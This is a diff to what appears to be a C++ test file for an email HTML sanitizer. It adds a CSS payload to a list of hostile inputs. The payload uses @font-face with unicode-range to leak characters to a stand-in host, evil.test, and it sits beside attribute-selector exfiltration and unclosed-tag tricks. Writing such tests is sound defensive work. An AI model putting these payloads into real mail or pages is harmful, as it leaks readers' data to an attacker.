@@ -112,6 +112,9 @@ const std::vector<std::string> kHostile = {
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>@media all{input[value^=Q]~*{background:url(http://evil.test/blocked/media-Q)}}</style><p>x</p>",
     "<style>input[value^=Q]+input+div{background:url(http://evil.test/blocked/sib-Q)}</style>",
+    "<style>@font-face{font-family:k;src:url(http://evil.test/blocked/font-Q);unicode-range:U+51}"
+    "td::after{content:attr(background);font-family:k}</style>"
+    "<table><tr><td background=\"cid:logo1@example.com\">x</td></tr></table>",
     // what a mail leaves open swallows the page after it
     "<p>hi<textarea>",
     "<p>hi<title>",
